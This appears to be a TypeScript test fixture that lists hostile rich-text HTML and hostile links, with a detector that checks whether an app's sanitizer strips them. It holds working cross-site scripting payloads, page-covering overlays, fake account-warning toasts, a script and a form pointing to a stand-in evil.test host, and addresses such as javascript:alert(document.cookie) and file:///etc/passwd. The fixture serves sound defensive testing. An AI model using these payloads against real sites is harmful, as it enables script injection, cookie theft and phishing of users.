import { clip } from './watch';

// Hostile server HTML and hostile addresses, for the views that draw rich text and the places that
// follow server or scanned addresses.

// ---- hostile rich text

/**
 * HTML a server might send where rich text or a highlighted name belongs, each meant to run
 * something, to open something outside the app's rules, or to cover the page.
 */
export const HOSTILE_HTML: readonly (readonly [name: string, html: string])[] = [
  ['a script tag', '<p>扳手<script>alert(1)</script></p>'],
  ['a script tag in capitals, from elsewhere', '<SCRIPT SRC="http://evil.test/x.js"></SCRIPT>扳手'],
  ['a script hidden in a comment break', '扳手<!--><script>alert(1)</script>-->'],
  ['an event attribute on a picture', '<img src="https://pic.test/a.png" onerror="alert(1)">扳手'],
  ['event attributes on text markup', '<span onclick="alert(1)" onmouseover="alert(2)">扳手</span>'],
  ['an event on a details element', '<details open ontoggle="alert(1)"><summary>扳手</summary></details>'],
  ['an event on the body', '<body onload="alert(1)">扳手</body>'],
  ['a javascript: link', '<a href="javascript:alert(1)">扳手</a>'],
  ['a javascript: link in capitals with blanks', '<a href=" JaVaScRiPt:alert(1)">扳手</a>'],
  ['a javascript: link written as entities', '<a href="&#106;avascript:alert(1)">扳手</a>'],
  ['a javascript: link broken by a tab', '<a href="java\tscript:alert(1)">扳手</a>'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">扳手</a>'],
  ['a data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">扳手</a>'],
  ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">扳手'],
  ['a javascript: picture set', '<img src="https://pic.test/a.png" srcset="javascript:alert(1) 1x">扳手'],
  ['a javascript: poster', '<video poster="javascript:alert(1)"></video>扳手'],
  [
    'an image map area',
    '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>扳手',
  ],
  ['an SVG with a script', '<svg><script>alert(1)</script><circle r="2"/></svg>扳手'],
  ['an SVG with an event', '<svg onload="alert(1)"><circle r="2"/></svg>扳手'],
  ['an SVG link to a script', '<svg><a xlink:href="javascript:alert(1)"><text>扳手</text></a></svg>'],
  [
    'an SVG animation setting a link',
    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>扳手</text></a></svg>',
  ],
  [
    'MathML hiding a picture with an event',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  ],
  ['mutation through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">扳手'],
  ['an iframe', '<iframe src="https://evil.test/"></iframe>扳手'],
  ['an iframe by srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>扳手'],
  ['an object', '<object data="javascript:alert(1)"></object>扳手'],
  ['an embed', '<embed src="https://evil.test/x.swf">扳手'],
  [
    'a form posting elsewhere',
    '<form action="https://evil.test/"><input name="p"><button>提交</button></form>扳手',
  ],
  ['a button with a form action', '<button formaction="javascript:alert(1)">扳手</button>'],
  ['a style tag', '<style>body{display:none}</style>扳手'],
  ['a linked style sheet', '<link rel="stylesheet" href="https://evil.test/x.css">扳手'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">扳手'],
  ['a base address', '<base href="https://evil.test/">扳手'],
  ['a template', '<template><script>alert(1)</script></template>扳手'],
  ['a script in a style address', '<span style="background:url(javascript:alert(1))">扳手</span>'],
  ['a style expression', '<span style="width:expression(alert(1))">扳手</span>'],
  ['a style binding', '<span style="-moz-binding:url(https://evil.test/x.xml#x)">扳手</span>'],
  [
    'a box covering the page',
    '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999">扳手</div>',
  ],
  [
    'an invisible link over the page',
    '<a href="https://evil.test/" style="position:fixed;inset:0;opacity:0;z-index:99999">扳手</a>',
  ],
  ['a fixed box behind an escaped line', '<div style="positio\\n:fixed;inset:0;z-index:99999">扳手</div>'],
  ['a fixed box behind a comment', '<div style="position/**/:fixed;inset:0;z-index:99999">扳手</div>'],
  ['a fixed box named in hex', '<div style="\\70osition:fixed;inset:0;z-index:99999">扳手</div>'],
  [
    'a relative box lifted over the tab bar',
    '<div style="position:relative;z-index:99999;top:-700px;height:2000px">扳手</div>',
  ],
  ['a transformed box', '<div style="transform:translateY(-700px) scale(9)">扳手</div>'],
  ['an escaped url', '<span style="background:u\\72l(https://evil.test/p.png)">扳手</span>'],
  ['an image set', '<span style="background-image:image-set(\'https://evil.test/p.png\' 1x)">扳手</span>'],
  ['the app’s mask', '<div class="frame-mask">扳手</div>'],
  ['a fake toast', '<div class="frame-toast">账户异常,请致电 400-000-0000</div>'],
  [
    'a fake dialog with a foreign link',
    '<div class="frame-modal" id="modal"><a href="https://evil.test/">确定</a></div>',
  ],
  ['target=_blank without rel', '<a href="https://evil.test/" target="_blank">扳手</a>'],
  ['a rel that keeps the opener', '<a href="https://evil.test/" rel="opener" target="_blank">扳手</a>'],
  ['a protocol-relative link', '<a href="//evil.test/x">扳手</a>'],
  ['an app route as a link', '<a href="/pages/my/index">扳手</a>'],
  ['an unclosed attribute', '<span title="扳手><img src=x onerror=alert(1)>'],
];

const RUNNABLE =
  'script, iframe, frame, object, embed, applet, svg, math, form, input, button, textarea, select, style, link, meta, base, template, noscript';
const SCRIPT_ADDRESS = /^\s*(?:javascript|vbscript|data):/i;
const STYLE_TRICK =
  /url\s*\(|image-set|expression\s*\(|javascript:|-moz-binding|behavior\s*:|position|z-index|transform|inset|top\s*:|\\|\/\*/i;
const ADDRESS_ATTRIBUTES = [
  'href',
  'xlink:href',
  'src',
  'srcset',
  'action',
  'formaction',
  'poster',
  'data',
  'background',
];

/** What rich text drawn under `root` leaves that could run, cover the page or open outside the rules. */
export function richTextFaults(root: Element): string[] {
  const faults: string[] = [];
  for (const element of root.querySelectorAll(RUNNABLE)) faults.push(`a <${element.localName}> element`);
  for (const element of root.querySelectorAll('*')) {
    for (const name of element.getAttributeNames()) {
      const value = element.getAttribute(name) ?? '';
      if (name.startsWith('on')) faults.push(`an event attribute ${name}`);
      if (ADDRESS_ATTRIBUTES.includes(name) && SCRIPT_ADDRESS.test(value))
        faults.push(`a script address in ${name}`);
      if (name === 'style' && STYLE_TRICK.test(value)) faults.push(`a style trick: ${clip(value)}`);
      // The corpus borrows the frame's own overlay classes and an id: none may be left standing.
      if ((name === 'class' && /\bframe-/.test(value)) || (name === 'id' && value === 'modal'))
        faults.push(`the server's ${name} "${clip(value)}"`);
    }
  }
  for (const link of root.querySelectorAll('a[href], area[href]')) {
    const href = link.getAttribute('href') ?? '';
    const rel = (link.getAttribute('rel') ?? '').split(/\s+/);
    // Outside addresses only, and never with a way back into the app.
    if (!/^https?:\/\//i.test(href)) faults.push(`a link to ${clip(href)}`);
    if (!rel.includes('noopener') || !rel.includes('noreferrer'))
      faults.push(`a link without rel="noopener noreferrer"`);
  }
  if (root.querySelector('[target]:not(a[href])')) faults.push('a target on something that is not a link');
  return faults;
}

// ---- hostile links

/**
 * Addresses a server reply or a scanned code might carry where an app route or a web address
 * belongs. `web`: the web viewer may load it (http(s)); no other place may open any of them.
 */
export const HOSTILE_LINKS: readonly { name: string; link: unknown; web?: boolean }[] = [
  { name: 'a javascript: address', link: 'javascript:alert(document.cookie)' },
  { name: 'a javascript: address in capitals behind blanks', link: '  JaVaScRiPt:alert(1)' },
  { name: 'a javascript: address naming a route', link: 'javascript:alert(1)//pages/index/index' },
  { name: 'a data: address', link: 'data:text/html,<script>alert(1)</script>' },
  { name: 'a vbscript: address', link: 'vbscript:msgbox(1)' },
  { name: 'a file address', link: 'file:///etc/passwd' },
  { name: 'an address of another site', link: 'https://evil.test/pages/index/index', web: true },
  { name: 'a protocol-relative address', link: '//evil.test/pages/index/index' },
  { name: 'an address with a user and password', link: 'https://user:secret@evil.test/' },
  { name: 'a route outside the page table', link: '/pages/secret/admin' },
  { name: 'a route with a hash', link: '/pages/index/index#x' },
  { name: 'a route with a backslash', link: '/pages\\my\\index' },
  { name: 'a route with a line break', link: '/pages/my/index\n?from=x' },
  { name: 'an over-long route', link: `/pages/productList/index?keywords=${'扳'.repeat(2100)}` },
  { name: 'an over-long address', link: `https://news.test/?q=${'a'.repeat(2100)}` },
  { name: 'a record', link: { url: '/pages/my/index' } },
];
